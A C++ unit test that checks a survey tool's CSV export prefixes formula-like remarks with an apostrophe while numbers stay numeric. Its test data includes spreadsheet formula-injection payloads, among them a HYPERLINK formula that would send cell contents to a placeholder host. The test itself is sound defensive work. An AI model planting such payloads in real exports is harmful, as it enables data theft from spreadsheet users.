// Texts from the files that begin like a spreadsheet formula (a remark "=HYPERLINK(...)",
// "+1+2", "@SUM(1;2)", a leading TAB) reach the CSV export as plain text cells, read back by
// Python's csv module as a spreadsheet would import them; the numbers stay numbers.

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <set>
#include <sstream>

#include "CliRun.h"

using namespace clitest;
namespace fs = std::filesystem;

namespace {

// Replaces every occurrence and goes on behind the inserted text, so a replacement that contains
// the searched text is not replaced again. The searched text must not be empty, or the loop would
// not end. Without a match the text stays unchanged and nothing is reported.
void Replace(std::string& text, const std::string& from, const std::string& to)
{
    for (size_t p = text.find(from); p != std::string::npos; p = text.find(from, p + to.size()))
        text.replace(p, from.size(), to);
}

// The CSV file as Python's csv module reads it: rows of cells.
std::vector<std::vector<std::string>> ReadBack(const std::string& file, const std::string& delimiter)
{
    // utf-8-sig removes the byte-order mark, which would otherwise stick to the first column title
    // and keep Column from finding it. newline='' leaves line breaks to the csv module. JSON
    // carries tabs, quotes and breaks inside cells back unchanged.
    const std::string script =
        "import csv, json, sys\n"
        "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
        "    print(json.dumps(list(csv.reader(f, delimiter=sys.argv[2]))))\n";
    Result r = RunShell("python3 -c " + Quote(script) + " " + Quote(file) + " " + Quote(delimiter));
    EXPECT_EQ(r.status, 0) << r.err;
    const Json rows = ParseJson(r.out);
    std::vector<std::vector<std::string>> t;
    for (const Json& row : rows.a) {
        t.emplace_back();
        for (const Json& cell : row.a) t.back().push_back(cell.s);
    }
    return t;
}

// Looks the title up in the first row and collects that column from the rows below. Rows too short
// for the column are skipped, so positions in the result need not match row numbers. An unknown
// title fails the test but does not stop it.
std::vector<std::string> Column(const std::vector<std::vector<std::string>>& t, const std::string& title)
{
    std::vector<std::string> cells;
    if (t.empty()) return cells;
    size_t c = 0;
    while (c < t[0].size() && t[0][c] != title) ++c;
    EXPECT_LT(c, t[0].size()) << title;
    for (size_t r = 1; r < t.size(); ++r)
        if (c < t[r].size()) cells.push_back(t[r][c]);
    return cells;
}

// Accepts one leading minus, digits and at most one decimal sign. With a comma, "-3,5" is a
// number; "'-3,5", "-3.5", "+1" and a lone "-" are not. An exponent or a thousands separator is
// refused as well.
bool IsNumber(const std::string& s, char comma)
{
    size_t i = s[0] == '-' ? 1 : 0;
    bool digit = false, mark = false;
    for (; i < s.size(); ++i) {
        if (s[i] >= '0' && s[i] <= '9') digit = true;
        else if (s[i] == comma && !mark) mark = true;
        else return false;
    }
    return digit;
}

}  // namespace

TEST(ToolsCsvFormulas, FormulaLikeTextsAreTextCellsAndNumbersStayNumbers)
{
    Ordner dir("formeln");
    // A column list with its remark file, one deviation -3.5 mm.
    std::string dat = Bytes(Example("f5-tannbach.dat"));
    Replace(dat, "2.0005 0.5 ", "2.0005 -3.5 ");
    Put(dir / "t.dat", dat);
    // The remark file shares its stem with t.dat and has the station first and the remark last,
    // separated by tabs. "Querriss" is the control: an ordinary remark has to come out without an
    // apostrophe.
    Put(dir / "t.PGC", "Bemerkungen\r\ntable\r\n"
                       "2.0050\t1\t0\t0\t=HYPERLINK(\"http://x/?\"&A1;\"klick\")\r\n"
                       "2.0120\t1\t0\t0\t+1+2\r\n"
                       "2.0200\t1\t0\t0\t-3+4\r\n"
                       "2.0300\t1\t0\t0\t@SUM(1;2)\r\n"
                       "2.0400\t1\t0\t0\tQuerriss\r\n"
                       "/table\r\n");
    // A run with remarks and a currency of the same kind in its processing state.
    fs::copy_file(Example("f7-lindenallee.txt"), dir / "f7.txt");
    // The text is Windows-1252, so it is searched byte by byte: \xFC is ü. That literal is split
    // because a hex escape would also swallow the following c, itself a hex digit. The replacement
    // for "Flickstelle" puts back the \xBF that closes the field.
    std::string zi4 = Bytes(Example("f7-lindenallee.txt.zi4"));
    Replace(zi4, "Spurrinne im Fahrstreifen{{CRLF}}Nachmessung empfohlen", "=1+1");
    Replace(zi4, "Flickstelle\xBF", "\tTab\xBF");
    Replace(zi4, "Querriss{{CRLF}}Breite ca. 5 mm{{CRLF}}Foto Nr. 17", "@SUM(1;2)");
    Replace(zi4, "Schachtdeckel, nicht ber\xFC" "cksichtigen", "-3+4");
    Replace(zi4, ";EUR;", ";+EUR;");
    Put(dir / "f7.txt.zi4", zi4);

    // Delimiter and decimal sign go together: semicolon with comma by default, comma with point
    // under --decimal point. The expected texts carry a leading apostrophe, which makes a
    // spreadsheet take the cell as text.
    struct Case {
        std::string args;
        const char* delimiter;
        char comma;
        const char* textColumn;
        std::set<std::string> texts;                 // formula-like cells expected
        std::vector<const char*> numberColumns;
    } cases[] = {
        {"export " + Quote(dir / "t.dat") + " --what points", ";", ',', "Bemerkung",
         {"'=HYPERLINK(\"http://x/?\"&A1;\"klick\")", "'+1+2", "'-3+4", "'@SUM(1;2)", "Querriss"},
         {"Station [m]", "Abweichung [mm]", "Geschwindigkeit [km/h]"}},
        {"export " + Quote(dir / "t.dat") + " --what points --decimal point", ",", '.', "Bemerkung",
         {"'=HYPERLINK(\"http://x/?\"&A1;\"klick\")", "'+1+2", "'-3+4", "'@SUM(1;2)", "Querriss"},
         {"Station [m]", "Abweichung [mm]"}},
        {"export " + Quote(dir / "f7.txt") + " --what exceedances", ";", ',', "Bemerkung",
         {"'=1+1", "'\tTab", "'@SUM(1;2)", "'-3+4"}, {"Station [km]", "Messwert [mm]", "p [mm]"}},
        {"export " + Quote(dir / "f7.txt") + " --what sections", ";", ',', "W\xC3\xA4hrung", {"'+EUR"},
         {"von [km]", "bis [km]", "Grenzwert [mm]", "Abzug"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.args);
        const std::string out = dir / "aus.csv";
        Result r = RunCli(c.args + " --out " + Quote(out));
        // All cases write to the same aus.csv, so a failed export has to end the test here;
        // otherwise the previous case's file could be read as its result.
        ASSERT_EQ(r.status, 0) << r.err;
        const auto t = ReadBack(out, c.delimiter);
        std::set<std::string> texts;
        for (const std::string& cell : Column(t, c.textColumn))
            if (!cell.empty()) texts.insert(cell);
        for (const std::string& expected : c.texts) EXPECT_TRUE(texts.count(expected)) << expected;
        // Checks every text in the column, not only the expected ones. "'=1+1" begins with an
        // apostrophe and passes, "=1+1" would not. Empty cells were left out above, so there is a
        // first character to look at.
        for (const std::string& cell : texts)
            EXPECT_TRUE(std::string("=+-@\t\r").find(cell[0]) == std::string::npos) << "live: " << cell;
        // Numbers must not get the apostrophe: a protected "'-3,5" fails IsNumber. Empty cells are
        // allowed.
        for (const char* column : c.numberColumns)
            for (const std::string& cell : Column(t, column))
                if (!cell.empty()) { EXPECT_TRUE(IsNumber(cell, c.comma)) << column << ": " << cell; }
    }
    // The negative deviation is still a number.
    const auto t = ReadBack((RunCli("export " + Quote(dir / "t.dat") + " --what points --out " + Quote(dir / "p.csv")),
                             dir / "p.csv"),
                            ";");
    const std::vector<std::string> werte = Column(t, "Abweichung [mm]");
    EXPECT_NE(std::find(werte.begin(), werte.end(), "-3,5"), werte.end());
}
